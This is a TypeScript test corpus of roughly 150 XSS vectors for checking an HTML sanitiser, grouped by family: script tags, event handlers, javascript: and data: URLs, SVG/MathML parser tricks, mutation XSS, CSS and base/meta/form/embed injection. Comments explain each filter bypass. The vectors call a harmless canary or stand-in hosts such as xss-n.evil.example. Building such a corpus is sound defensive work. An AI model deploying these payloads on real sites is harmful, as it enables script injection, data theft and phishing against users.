// Hostile HTML for the places where content HTML is shown. Each vector is written against one
// number `n`: its script calls the canary with `n`, its outside address names `n`, so a hit
// tells which vector got through. The browser tests prove the corpus is live: rendered raw, in
// a page without sanitiser or policy, every vector does what its `trigger` says.

/** What a vector does when it is rendered raw. */
export type Trigger =
  /** Runs script by itself (a script element, an error or load handler, autofocus, ...). */
  | 'runs'
  /** Runs script once its element is clicked (a javascript: link, an onclick, a form). */
  | 'click'
  /** Sends a request to an outside host by itself (an image, a style sheet, a <base>). */
  | 'request'
  /**
   * Does nothing by itself in today's Chromium: it aims at older or other browsers (CSS
   * expressions, vbscript:) or at a sanitiser that reads or writes HTML differently from the
   * browser (mutation forms); kept, because a sanitiser may turn it into one of the others.
   */
  | 'none';

/** One hostile HTML text. */
export interface XssVector {
  /** Short name of the trick, for reports. */
  name: string;
  /** The family of tricks it belongs to. */
  family: string;
  /** What it does when rendered raw. */
  trigger: Trigger;
  /** Whether rendering it raw would move the whole page elsewhere (kept out of the raw check). */
  navigates?: boolean;
  /** The HTML for vector number `n`. */
  html: (n: number) => string;
}

/** The global function every vector's script calls; the tests make touching it visible. */
export const CANARY = 'kpdCanary';

/** The message a framed document of vector `n` posts to its parent when its script runs. */
export const framedMessage = (n: number): string => `kpd-canary:${n}`;

/** The outside host that vector `n` reaches for. */
export const outsideHost = (n: number): string => `xss-${n}.evil.example`;

/**
 * `top` lets the same call work in the page itself and in a frame that shares its origin, such as
 * a srcdoc one. For 7 it gives `top.kpdCanary(7)`, with no blanks, quotes or angle brackets. The
 * vectors rely on that: they place it in unquoted attributes, in attributes with either kind of
 * quote and inside script strings, so adding any of those characters here would break many of
 * them.
 */
const run = (n: number) => `top.${CANARY}(${n})`;
/**
 * For frames loaded from a data: address. Such a document has an opaque origin and may not touch
 * `top.kpdCanary`, but it may post a message to its parent, and the `*` lets that through whatever
 * origin the parent has. The text holds single quotes, as in
 * `parent.postMessage('kpd-canary:7','*')`, so whatever wraps it needs double quotes, `&quot;` or
 * base64.
 */
const post = (n: number) => `parent.postMessage('${framedMessage(n)}','*')`;
const url = (n: number, path = 'x.png') => `http://${outsideHost(n)}/${path}`;
/**
 * Base64 text contains no quotes, angle brackets or `#`, so a whole document or a call can sit in
 * an attribute or a script string without ending it, and a filter looking for `<script>` finds
 * nothing. The browser undoes it, either through `atob` or through the `;base64` mark of a data:
 * address.
 */
const b64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');
// Character references of every letter of `text`, as filters that look for words miss them.
const entities = (text: string) => [...text].map((c) => `&#${c.charCodeAt(0)};`).join('');

/**
 * Keeps the lists below compact by taking the fields by position. `trigger` is checked against its
 * union, but `family` is a plain string: a misspelt one compiles and simply forms a family of its
 * own. `html` stays a function because a vector's number is its place in the combined list, which
 * is not known here; the HTML is made when a caller passes that number in.
 */
const v = (family: string, trigger: Trigger, name: string, html: XssVector['html']): XssVector => ({
  family,
  trigger,
  name,
  html,
});

// A vector that moves the whole page when rendered raw.
const away = (vector: XssVector): XssVector => ({ ...vector, navigates: true });

/**
 * Spread first into `XSS_VECTORS`, so these thirteen take numbers 0 to 12, and an entry added here
 * shifts every later number. Several lean on how a tag name is read: case is ignored, and a slash
 * or newline ends it. In `<<script>` the first `<` becomes text, and `//<` hides the stray bracket
 * from the script. Template content is inert. `<scr<script>ipt>` opens one odd tag named
 * `scr<script`, yet a filter that cuts out `<script>` and `</script>` once leaves a working script
 * element behind.
 */
const SCRIPT: XssVector[] = [
  v('script', 'runs', 'plain script', (n) => `<script>${run(n)}</script>`),
  v('script', 'runs', 'upper-case script', (n) => `<SCRIPT>${run(n)}</SCRIPT>`),
  v('script', 'runs', 'script with a slash', (n) => `<script/x>${run(n)}</script>`),
  v('script', 'runs', 'script split over lines', (n) => `<script\n>${run(n)}</script\n>`),
  v('script', 'runs', 'module script', (n) => `<script type="module">${run(n)}</script>`),
  v(
    'script',
    'runs',
    'script from data:',
    (n) => `<script src="data:text/javascript,${run(n)}"></script>`,
  ),
  v('script', 'runs', 'double open', (n) => `<<script>${run(n)}//<</script>`),
  v('script', 'runs', 'script in svg', (n) => `<svg><script>${run(n)}</script></svg>`),
  v(
    'script',
    'runs',
    'svg script from data:',
    (n) => `<svg><script href="data:text/javascript,${run(n)}"></script></svg>`,
  ),
  v(
    'script',
    'runs',
    'script after text',
    (n) => `<p>tekst</p><script>${run(n)}</script><p>meer</p>`,
  ),
  v('script', 'runs', 'script with eval', (n) => `<script>eval(atob('${b64(run(n))}'))</script>`),
  v(
    'script',
    'none',
    'script in template',
    (n) => `<template><script>${run(n)}</script></template>`,
  ),
  v('script', 'none', 'nested script names', (n) => `<scr<script>ipt>${run(n)}</scr</script>ipt>`),
];

/**
 * `src=x` only has to fail. Shown raw as number 13, it resolves to `/raw/x`, which is answered
 * with HTML instead of an image, so the error event fires. Character references in a handler are
 * decoded before it is compiled as script. The unclosed tag relies on what follows it: the page's
 * `</div>` lends its `>` to end the tag, and `//` turns the swallowed `</div` into a script
 * comment. Empty keyframes are enough to fire `animationstart`, and their name carries `n`.
 */
const HANDLERS: XssVector[] = [
  v('handler', 'runs', 'img onerror', (n) => `<img src=x onerror=${run(n)}>`),
  v('handler', 'runs', 'img onerror quoted', (n) => `<img src="x" onerror="${run(n)}">`),
  v('handler', 'runs', 'upper-case handler', (n) => `<IMG SRC=x ONERROR=${run(n)}>`),
  v('handler', 'runs', 'slashes for spaces', (n) => `<img/src="x"/onerror=${run(n)}>`),
  v('handler', 'runs', 'handler in entities', (n) => `<img src=x onerror="${entities(run(n))}">`),
  v('handler', 'runs', 'handler with newline', (n) => `<img src=x\nonerror\n=\n${run(n)}>`),
  v('handler', 'runs', 'empty src', (n) => `<img src onerror=${run(n)}>`),
  v('handler', 'runs', '<image> becomes <img>', (n) => `<image src=x onerror=${run(n)}>`),
  v('handler', 'runs', 'svg onload', (n) => `<svg onload=${run(n)}>`),
  v(
    'handler',
    'runs',
    'svg animate onbegin',
    (n) => `<svg><animate onbegin=${run(n)} attributeName=x dur=1s>`,
  ),
  v(
    'handler',
    'runs',
    'svg set onbegin',
    (n) => `<svg><set onbegin=${run(n)} attributeName=x to=1>`,
  ),
  v('handler', 'runs', 'input autofocus', (n) => `<input autofocus onfocus=${run(n)}>`),
  v('handler', 'runs', 'select autofocus', (n) => `<select autofocus onfocus=${run(n)}></select>`),
  v(
    'handler',
    'runs',
    'textarea autofocus',
    (n) => `<textarea autofocus onfocus=${run(n)}></textarea>`,
  ),
  v(
    'handler',
    'runs',
    'details ontoggle',
    (n) => `<details open ontoggle=${run(n)}><summary>x</summary></details>`,
  ),
  v('handler', 'runs', 'video onerror', (n) => `<video src=x onerror=${run(n)}></video>`),
  v('handler', 'runs', 'audio onerror', (n) => `<audio src=x onerror=${run(n)}></audio>`),
  v(
    'handler',
    'runs',
    'video source onerror',
    (n) => `<video><source src=x onerror=${run(n)}></video>`,
  ),
  v('handler', 'runs', 'input image onerror', (n) => `<input type=image src=x onerror=${run(n)}>`),
  v('handler', 'runs', 'style onload', (n) => `<style onload=${run(n)}></style>`),
  v(
    'handler',
    'runs',
    'animation start',
    (n) =>
      `<style>@keyframes kpd${n}{}</style><b style="animation:kpd${n} 1ms" onanimationstart=${run(n)}>x</b>`,
  ),
  v('handler', 'runs', 'iframe onload', (n) => `<iframe onload=${run(n)}></iframe>`),
  v(
    'handler',
    'runs',
    'handler through setTimeout',
    (n) => `<img src=x onerror="setTimeout('${run(n)}')">`,
  ),
  v('handler', 'runs', 'unclosed img tag', (n) => `<img src=x onerror=${run(n)}//`),
  v(
    'handler',
    'runs',
    'handler on a colour span',
    (n) => `<img style="color:#e97000;" src=x onerror=${run(n)}>`,
  ),
  v('handler', 'click', 'onclick', (n) => `<b onclick=${run(n)}>klik</b>`),
  v(
    'handler',
    'click',
    'onclick on a link',
    (n) => `<a href="#" onclick="${run(n)};return false">klik</a>`,
  ),
  v('handler', 'click', 'button onclick', (n) => `<button onclick=${run(n)}>klik</button>`),
  v('handler', 'none', 'marquee onstart', (n) => `<marquee onstart=${run(n)}>x</marquee>`),
  v('handler', 'none', 'body onload', (n) => `<body onload=${run(n)}>`),
  v('handler', 'none', 'keygen autofocus', (n) => `<keygen autofocus onfocus=${run(n)}>`),
];

/**
 * An address passes two readers before it is followed. The HTML parser decodes references: in
 * `&#0000106avascript` the digits stop at `a`, and 106 is `j`, which gives `javascript`; `&colon;`
 * gives the colon. The URL parser then drops tabs and newlines, trims leading blanks and ignores
 * the case of the scheme. A filter comparing the written text sees neither step. Links and submit
 * buttons need the click, while the iframe follows its address by itself. The vbscript link
 * ignores `n`, so it could not report a number.
 */
const JAVASCRIPT_URLS: XssVector[] = [
  v('javascript:', 'click', 'link', (n) => `<a href="javascript:${run(n)}">klik</a>`),
  v('javascript:', 'click', 'mixed case', (n) => `<a href="JaVaScRiPt:${run(n)}">klik</a>`),
  v('javascript:', 'click', 'tab inside', (n) => `<a href="java&#x09;script:${run(n)}">klik</a>`),
  v('javascript:', 'click', 'newline inside', (n) => `<a href="java\nscript:${run(n)}">klik</a>`),
  v('javascript:', 'click', 'leading blanks', (n) => `<a href="  javascript:${run(n)}">klik</a>`),
  v(
    'javascript:',
    'click',
    'letters as entities',
    (n) => `<a href="${entities('javascript')}:${run(n)}">klik</a>`,
  ),
  v(
    'javascript:',
    'click',
    'padded entities',
    (n) => `<a href="&#0000106avascript:${run(n)}">klik</a>`,
  ),
  v('javascript:', 'click', 'colon entity', (n) => `<a href="javascript&colon;${run(n)}">klik</a>`),
  v(
    'javascript:',
    'click',
    'svg link',
    (n) => `<svg><a href="javascript:${run(n)}"><text y="20">klik</text></a></svg>`,
  ),
  v(
    'javascript:',
    'click',
    'svg xlink',
    (n) => `<svg><a xlink:href="javascript:${run(n)}"><text y="20">klik</text></a></svg>`,
  ),
  v(
    'javascript:',
    'click',
    'image map area',
    (n) => `<map name="m${n}"><area shape=rect coords=0,0,9,9 href="javascript:${run(n)}"></map>`,
  ),
  v(
    'javascript:',
    'click',
    'form action',
    (n) => `<form action="javascript:${run(n)}"><button>klik</button></form>`,
  ),
  v(
    'javascript:',
    'click',
    'button formaction',
    (n) => `<form><button formaction="javascript:${run(n)}">klik</button></form>`,
  ),
  v(
    'javascript:',
    'click',
    'input formaction',
    (n) => `<form><input type=submit formaction="javascript:${run(n)}" value=klik></form>`,
  ),
  v('javascript:', 'runs', 'iframe src', (n) => `<iframe src="javascript:${run(n)}"></iframe>`),
  v('javascript:', 'none', 'embed src', (n) => `<embed src="javascript:${run(n)}">`),
  v('javascript:', 'none', 'object data', (n) => `<object data="javascript:${run(n)}"></object>`),
  v('javascript:', 'none', 'vbscript link', () => `<a href="vbscript:msgbox(1)">klik</a>`),
  v('javascript:', 'none', 'img src', (n) => `<img src="javascript:${run(n)}">`),
  v(
    'javascript:',
    'none',
    'math href',
    (n) => `<math href="javascript:${run(n)}"><mi>klik</mi></math>`,
  ),
];

/**
 * Which call is used depends on the origin of the frame. Documents loaded from data: get an opaque
 * one and use `post`; srcdoc frames inherit the origin of the page around them and can use `run`.
 * In the svg iframe, `&quot;` is decoded while the outer attribute is read, so the inner `onload`
 * ends up in double quotes around the single quotes of `post`. Among the `none` entries, Chromium
 * refuses to move the top page to a data: address from a link, and an SVG shown as an image runs
 * no script.
 */
const DATA_URLS: XssVector[] = [
  v(
    'data:',
    'runs',
    'iframe html',
    (n) => `<iframe src="data:text/html,<script>${post(n)}</script>"></iframe>`,
  ),
  v(
    'data:',
    'runs',
    'iframe base64',
    (n) => `<iframe src="data:text/html;base64,${b64(`<script>${post(n)}</script>`)}"></iframe>`,
  ),
  v(
    'data:',
    'runs',
    'iframe svg',
    (n) =>
      `<iframe src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${post(n)}&quot;/>"></iframe>`,
  ),
  v(
    'data:',
    'runs',
    'object html',
    (n) => `<object data="data:text/html;base64,${b64(`<script>${post(n)}</script>`)}"></object>`,
  ),
  v(
    'data:',
    'runs',
    'embed html',
    (n) => `<embed src="data:text/html;base64,${b64(`<script>${post(n)}</script>`)}">`,
  ),
  v(
    'data:',
    'runs',
    'iframe srcdoc',
    (n) => `<iframe srcdoc="<script>${run(n)}</script>"></iframe>`,
  ),
  v(
    'data:',
    'runs',
    'srcdoc in entities',
    (n) => `<iframe srcdoc="&lt;img src=x onerror=${run(n)}&gt;"></iframe>`,
  ),
  v(
    'data:',
    'none',
    'link to html',
    (n) => `<a href="data:text/html,<script>${run(n)}</script>">klik</a>`,
  ),
  v(
    'data:',
    'none',
    'svg image with script',
    (n) =>
      `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run(n)}'/>">`,
  ),
  v(
    'data:',
    'none',
    'svg use from data:',
    (n) =>
      `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${run(n)}'/></svg>`)}#x"/></svg>`,
  ),
];

/**
 * Inside svg the parser follows other rules than in HTML. A `<style>` there is not raw text, so
 * its `<img>` is parsed as a tag, closes the svg and becomes a live HTML image. `foreignObject`,
 * `desc` and `title` accept HTML content, so the image is live right where it stands. CDATA shows
 * the difference best: within svg all up to `]]>` is text, but outside it `<![CDATA[>` is a
 * comment that ends at the first `>`, leaving the image live. The animated link has no address
 * until `animate` supplies one.
 */
const SVG: XssVector[] = [
  v(
    'svg',
    'runs',
    'style breaks out',
    (n) => `<svg><style><img src=x onerror=${run(n)}></style></svg>`,
  ),
  v(
    'svg',
    'runs',
    'foreignObject',
    (n) => `<svg><foreignObject><img src=x onerror=${run(n)}></foreignObject></svg>`,
  ),
  v('svg', 'runs', 'image onerror', (n) => `<svg><image href=x onerror=${run(n)} /></svg>`),
  v(
    'svg',
    'runs',
    'desc breaks out',
    (n) => `<svg><desc><img src=x onerror=${run(n)}></desc></svg>`,
  ),
  v('svg', 'none', 'cdata in svg', (n) => `<svg><![CDATA[><img src=x onerror=${run(n)}>]]></svg>`),
  v('svg', 'runs', 'cdata outside svg', (n) => `<![CDATA[><img src=x onerror=${run(n)}>]]>`),
  v('svg', 'runs', 'nested svg onload', (n) => `<svg><g><svg onload=${run(n)}></svg></g></svg>`),
  v(
    'svg',
    'runs',
    'title breaks out',
    (n) => `<svg><title><img src=x onerror=${run(n)}></title></svg>`,
  ),
  v(
    'svg',
    'click',
    'animate to javascript:',
    (n) =>
      `<svg><a><animate attributeName=href values="javascript:${run(n)}" /><text y="20">klik</text></a></svg>`,
  ),
  v(
    'svg',
    'none',
    'set handler by animation',
    (n) =>
      `<svg><rect width=50 height=50><set attributeName=onclick to="${run(n)}" /></rect></svg>`,
  ),
  v(
    'svg',
    'none',
    'handler element',
    (n) => `<svg><handler type="text/javascript">${run(n)}</handler></svg>`,
  ),
];

/**
 * `mtext`, and `annotation-xml` with an HTML encoding, switch the parser back to HTML, so an image
 * inside them is live. Some `none` entries aim at a second parse. In `mglyph style` the table
 * makes the first parse read `mglyph` and `style` as HTML, so the image is mere style text, and
 * `mglyph` is moved out in front of the table. Written out and parsed again, `mglyph` stands
 * directly in `mtext` and is MathML, its style is no longer raw text, and the image comes alive.
 */
const MATHML: XssVector[] = [
  v(
    'mathml',
    'none',
    'mglyph style',
    (n) => `<math><mtext><table><mglyph><style><img src=x onerror=${run(n)}>`,
  ),
  v(
    'mathml',
    'runs',
    'annotation-xml as html',
    (n) =>
      `<math><annotation-xml encoding="text/html"><img src=x onerror=${run(n)}></annotation-xml></math>`,
  ),
  v(
    'mathml',
    'runs',
    'style in math',
    (n) => `<math><style><img src=x onerror=${run(n)}></style></math>`,
  ),
  v(
    'mathml',
    'runs',
    'mtext with img',
    (n) => `<math><mtext><img src=x onerror=${run(n)}></mtext></math>`,
  ),
  v(
    'mathml',
    'none',
    'nested formatting',
    (n) =>
      `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src=x onerror=${run(n)}>"></style></mtext></svg></mglyph></h1></mtext></math>`,
  ),
  v(
    'mathml',
    'none',
    'form in math',
    (n) => `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${run(n)}>`,
  ),
  v(
    'mathml',
    'none',
    'maction link',
    (n) =>
      `<math><maction actiontype="statusline" xlink:href="javascript:${run(n)}">klik</maction></math>`,
  ),
];

/**
 * Most of these hide an end tag in what looks like an attribute. The content of `<xmp>` or
 * `<style>` is raw text that ends at the first matching end tag, so in `<xmp><p title="</xmp><img
 * ...>">` no `p` exists and the image is live; a reader that believes in the attribute sees a
 * harmless title. `noscript` is read this way only while scripting is on, so a parser without
 * scripting builds a different tree. The comment forms end early in the same manner: `<! foo=">`
 * stops at its first `>`.
 */
const MUTATION: XssVector[] = [
  v(
    'mutation',
    'runs',
    'noscript title',
    (n) => `<noscript><p title="</noscript><img src=x onerror=${run(n)}>"></noscript>`,
  ),
  v(
    'mutation',
    'runs',
    'noembed title',
    (n) => `<noembed><p title="</noembed><img src=x onerror=${run(n)}>"></noembed>`,
  ),
  v(
    'mutation',
    'runs',
    'noframes title',
    (n) => `<noframes><p title="</noframes><img src=x onerror=${run(n)}>"></noframes>`,
  ),
  v('mutation', 'runs', 'xmp title', (n) => `<xmp><p title="</xmp><img src=x onerror=${run(n)}>">`),
  v(
    'mutation',
    'runs',
    'textarea title',
    (n) => `<textarea><p title="</textarea><img src=x onerror=${run(n)}>"></textarea>`,
  ),
  v(
    'mutation',
    'runs',
    'title element',
    (n) => `<title><p title="</title><img src=x onerror=${run(n)}>"></title>`,
  ),
  v(
    'mutation',
    'runs',
    'iframe text',
    (n) => `<iframe><p title="</iframe><img src=x onerror=${run(n)}>"></iframe>`,
  ),
  v(
    'mutation',
    'runs',
    'style text',
    (n) => `<style><p title="</style><img src=x onerror=${run(n)}>"></style>`,
  ),
  v('mutation', 'runs', 'comment end', (n) => `<!--<img src="--><img src=x onerror=${run(n)}>">`),
  v('mutation', 'runs', 'bogus comment', (n) => `<! foo="><img src=x onerror=${run(n)}>">`),
  v('mutation', 'runs', 'processing instruction', (n) => `<?xml ><img src=x onerror=${run(n)}>?>`),
  v(
    'mutation',
    'runs',
    'svg p style',
    (n) => `<svg></p><style><a id="</style><img src=x onerror=${run(n)}>">`,
  ),
  v(
    'mutation',
    'none',
    'select keeps markup',
    (n) => `<select><template><style><img src=x onerror=${run(n)}></style></template></select>`,
  ),
  v(
    'mutation',
    'runs',
    'table foster parenting',
    (n) => `<table><tr><td>a</td></tr><img src=x onerror=${run(n)}></table>`,
  ),
  v(
    'mutation',
    'none',
    'escaped quote in title',
    (n) => `<a title="a&#x22;><img src=x onerror=${run(n)}>">x</a>`,
  ),
  v(
    'mutation',
    'none',
    'listing entities',
    (n) => `<listing>&lt;img src=x onerror=${run(n)}&gt;</listing>`,
  ),
  v(
    'mutation',
    'none',
    'backtick attribute',
    (n) => `<img src="\`<img src=x onerror=${run(n)}>\`">`,
  ),
];

/**
 * The `none` entries use features of older browsers, such as `expression()`. In the escaped one
 * the doubled backslash yields `\65` in the HTML; CSS reads hex 65 as `e` and stops at the `x`,
 * which gives `expression`. The two fixed `evil.example` addresses carry no number, so they match
 * no `outsideHost(n)`. Among the requests, the font and the sheet background need the `<b>x</b>`:
 * a browser fetches them once an element uses them. The near-miss opens with a plain colour, which
 * catches a check that stops there.
 */
const CSS: XssVector[] = [
  v('css', 'none', 'expression', (n) => `<div style="width:expression(${run(n)})">x</div>`),
  v('css', 'none', 'escaped expression', (n) => `<div style="x:\\65xpression(${run(n)})">x</div>`),
  v('css', 'none', 'expression in a sheet', (n) => `<style>*{x:expression(${run(n)})}</style>`),
  v(
    'css',
    'none',
    'javascript: background',
    (n) => `<div style="background:url('javascript:${run(n)}')">x</div>`,
  ),
  v(
    'css',
    'none',
    'binding',
    () => `<div style="-moz-binding:url(http://evil.example/x.xml#x)">x</div>`,
  ),
  v(
    'css',
    'none',
    'behavior',
    () => `<div style="behavior:url(http://evil.example/x.htc)">x</div>`,
  ),
  v(
    'css',
    'request',
    'background url',
    (n) => `<div style="background-image:url(${url(n)})">x</div>`,
  ),
  v(
    'css',
    'request',
    'near-miss colour with url',
    (n) => `<span style="color:#e97000;background:url(${url(n)})">x</span>`,
  ),
  v('css', 'request', 'import', (n) => `<style>@import '${url(n, 'x.css')}';</style>`),
  v(
    'css',
    'request',
    'sheet background',
    (n) => `<style>b{background:url(${url(n)})}</style><b>x</b>`,
  ),
  v(
    'css',
    'request',
    'font face',
    (n) =>
      `<style>@font-face{font-family:k${n};src:url(${url(n, 'f.woff')})}b{font-family:k${n}}</style><b>x</b>`,
  ),
  v('css', 'request', 'linked sheet', (n) => `<link rel=stylesheet href="${url(n, 'x.css')}">`),
];

const INJECTION: XssVector[] = [
  v(
    'base',
    'request',
    'base href',
    (n) => `<base href="http://${outsideHost(n)}/"><img src="rel.png">`,
  ),
  v(
    'base',
    'none',
    'base javascript:',
    (n) => `<base href="javascript:${run(n)}//"><a href="/x">klik</a>`,
  ),
  v('base', 'none', 'base target', () => `<base target="_blank">`),
  away(
    v(
      'meta',
      'request',
      'meta refresh',
      (n) => `<meta http-equiv="refresh" content="0;url=http://${outsideHost(n)}/">`,
    ),
  ),
  v(
    'meta',
    'none',
    'meta refresh javascript:',
    (n) => `<meta http-equiv="refresh" content="0;url=javascript:${run(n)}">`,
  ),
  v(
    'meta',
    'none',
    'policy by meta',
    () => `<meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'">`,
  ),
  v('meta', 'none', 'charset switch', () => `<meta charset="x-imap4-modified-utf7">`),
  away(
    v(
      'form',
      'click',
      'form to outside',
      (n) =>
        `<form action="http://${outsideHost(n)}/"><input name=code value=geheim><button>Verstuur</button></form>`,
    ),
  ),
  away(
    v(
      'form',
      'click',
      'button outside its form',
      (n) =>
        `<form id=f${n}></form><button form=f${n} formaction="http://${outsideHost(n)}/">Verstuur</button>`,
    ),
  ),
  v(
    'form',
    'none',
    'password field',
    () => `<form><label>Wachtwoord <input type=password name=p></label></form>`,
  ),
  v('form', 'click', 'link ping', (n) => `<a href="#" ping="http://${outsideHost(n)}/p">klik</a>`),
  v('embed', 'request', 'iframe', (n) => `<iframe src="http://${outsideHost(n)}/"></iframe>`),
  v('embed', 'request', 'object', (n) => `<object data="http://${outsideHost(n)}/x"></object>`),
  v('embed', 'request', 'embed', (n) => `<embed src="http://${outsideHost(n)}/x">`),
  v('embed', 'request', 'prefetch', (n) => `<link rel=prefetch href="${url(n)}">`),
  v('media', 'request', 'image', (n) => `<img src="${url(n)}">`),
  v('media', 'request', 'image set', (n) => `<img srcset="${url(n)} 1x">`),
  v(
    'media',
    'request',
    'picture source',
    (n) => `<picture><source srcset="${url(n)}"><img alt=""></picture>`,
  ),
  v('media', 'request', 'video poster', (n) => `<video poster="${url(n)}"></video>`),
  v(
    'media',
    'request',
    'audio autoplay',
    (n) => `<audio autoplay src="${url(n, 'a.mp3')}"></audio>`,
  ),
  v(
    'media',
    'request',
    'video source',
    (n) => `<video autoplay><source src="${url(n, 'v.mp4')}"></video>`,
  ),
  v('media', 'none', 'track', (n) => `<video><track default src="${url(n, 't.vtt')}"></video>`),
  v(
    'media',
    'request',
    'table background',
    (n) => `<table background="${url(n)}"><tr><td>x</td></tr></table>`,
  ),
  v('media', 'request', 'input image', (n) => `<input type=image src="${url(n)}">`),
  v(
    'media',
    'request',
    'svg image',
    (n) => `<svg><image href="${url(n)}" width=9 height=9 /></svg>`,
  ),
];

/** Every vector, in a fixed order: vector number `n` is its index. */
export const XSS_VECTORS: readonly XssVector[] = [
  ...SCRIPT,
  ...HANDLERS,
  ...JAVASCRIPT_URLS,
  ...DATA_URLS,
  ...SVG,
  ...MATHML,
  ...MUTATION,
  ...CSS,
  ...INJECTION,
];
